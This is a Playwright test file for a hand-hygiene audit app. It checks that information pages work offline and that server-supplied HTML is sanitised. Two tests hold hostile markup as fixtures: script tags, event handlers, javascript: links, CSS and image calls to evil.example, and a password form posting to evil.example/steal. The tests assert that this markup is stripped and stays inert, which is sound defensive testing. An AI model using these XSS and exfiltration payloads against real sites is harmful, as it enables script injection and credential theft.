import { expect, test } from './support/fixtures';
import { MenuPage, shellInstalled } from './support/menu';
import { DEMO, SetupPage, signedIn } from './support/pages';

test.describe('information pages', () => {
  test('an information page of the tool reads offline, with its picture from the app', async ({
    page,
    server,
    context,
  }) => {
    await signedIn(page, server.url, DEMO.single);
    await shellInstalled(page);
    await new SetupPage(page).start();
    const menu = new MenuPage(page);
    await menu.open();
    await expect(menu.entries()).toHaveText([
      /The five moments for hand hygiene/,
      /Hand rub technique/,
      'Restart Audit',
      'Hide non-required fields',
      'Settings',
      'Logout',
    ]);
    await expect(page.getByText('App Version: v.2.24')).toBeVisible();

    await context.setOffline(true);
    await menu.entry('The five moments for hand hygiene').click();
    await expect(page).toHaveURL(/#\/info\/1\/11$/);
    await expect(page.getByRole('heading', { level: 1 })).toHaveText('The five moments for hand hygiene');
    const picture = page.getByRole('img', { name: 'The five moments around the patient zone' });
    await expect(picture).toHaveAttribute('src', 'images/five-moments.svg');
    await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
    await page.getByRole('button', { name: 'Back' }).click();
    await expect(page).toHaveURL(/#\/info$/);
  });

  test('server HTML is shown without its scripts, handlers or script links', async ({ page, server }) => {
    await server.script('/api/v2/information/', {
      status: 200,
      body: {
        results: [
          {
            id: 41,
            title: 'Odd markup',
            subtitle: '',
            content:
              '<p>Kept text</p><script>window.__ran = "script"</script>' +
              '<img src="images/nowhere.png" alt="broken" onerror="window.__ran = \'onerror\'">' +
              '<a href="javascript:window.__ran = \'link\'">a link</a><svg><circle onload="window.__ran = \'svg\'" r="2"/></svg>',
          },
        ],
      },
    });
    await signedIn(page, server.url, DEMO.single);
    await new SetupPage(page).start();
    await page.evaluate(() => (location.hash = '#/info/41/11'));
    await expect(page.getByText('Kept text')).toBeVisible();
    await expect(page.getByRole('img', { name: 'broken' })).toBeAttached();
    const ran = () => page.evaluate(() => (window as unknown as { __ran?: string }).__ran);
    const article = page.locator('.info-page__content');
    expect(await article.locator('script, [onerror], [onload], a[href^="javascript"]').count()).toBe(0);
    expect(await ran()).toBeUndefined();
    await page.getByText('a link').click();
    await expect(page.getByText('Kept text')).toBeVisible();
    expect(await ran()).toBeUndefined();
  });

  test('a hostile page is inert: no styles, forms, outside pictures or named elements', async ({
    page,
    server,
  }) => {
    const dot =
      'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';
    await server.script('/api/v2/information/', {
      status: 200,
      body: {
        results: [
          {
            id: 42,
            title: 'Hostile markup',
            subtitle: '',
            content:
              '<p id="__pwned">Kept text</p>' +
              '<style>@import url(https://evil.example/a.css); .info-page { background: url(https://evil.example/bg.png) }</style>' +
              '<form action="https://evil.example/steal" name="AppDialog"><input name="password"><button>Send</button></form>' +
              '<img src="https://evil.example/track.png" alt="outside">' +
              '<img src="/media/uploads/five-moments.svg" alt="own picture" width="80">' +
              `<img name="__pwned2" src="${dot}" alt="inline picture">` +
              '<a href="https://who.example.org/" id="clobber" class="x">a link</a>' +
              '<table><tbody><tr><td style="background:url(https://evil.example/td.png)">cell</td></tr></tbody></table>',
          },
        ],
      },
    });
    const outside: string[] = [];
    page.on('request', (request) => {
      if (request.url().includes('evil.example')) outside.push(request.url());
    });
    await page.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { __violations: string[] }).__violations = seen;
      document.addEventListener('securitypolicyviolation', (e) =>
        seen.push(`${e.violatedDirective} ${e.blockedURI}`),
      );
    });
    await signedIn(page, server.url, DEMO.single);
    await new SetupPage(page).start();
    await page.evaluate(() => (location.hash = '#/info/42/11'));
    await expect(page.getByText('Kept text')).toBeVisible();

    const content = page.locator('.info-page__content');
    expect(await content.evaluate((el) => el.innerHTML)).toBe(
      '<p>Kept text</p>Send<img src="images/five-moments.svg" alt="own picture" width="80">' +
        `<img src="${dot}" alt="inline picture"><a href="https://who.example.org/">a link</a>` +
        '<table><tbody><tr><td>cell</td></tr></tbody></table>',
    );
    const own = page.getByRole('img', { name: 'own picture' });
    await expect.poll(() => own.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
    const globals = await page.evaluate(() =>
      ['__pwned', '__pwned2', 'clobber'].filter((name) => name in window),
    );
    expect(globals).toEqual([]);
    expect(await page.evaluate(() => typeof (window as unknown as { AppDialog?: unknown }).AppDialog)).toBe(
      'undefined',
    );
    expect(await page.locator('.info-page').evaluate((el) => getComputedStyle(el).backgroundImage)).toBe(
      'none',
    );
    expect(outside).toEqual([]);
    // The sanitiser's parse meets the policy first: the page's inline styles are refused there
    // before they are dropped. Nothing else may be refused: no picture, connection or script.
    const violations = await page.evaluate(
      () => (window as unknown as { __violations: string[] }).__violations,
    );
    expect(violations.filter((v) => !/^style-src-(elem|attr) inline$/.test(v))).toEqual([]);
  });
});
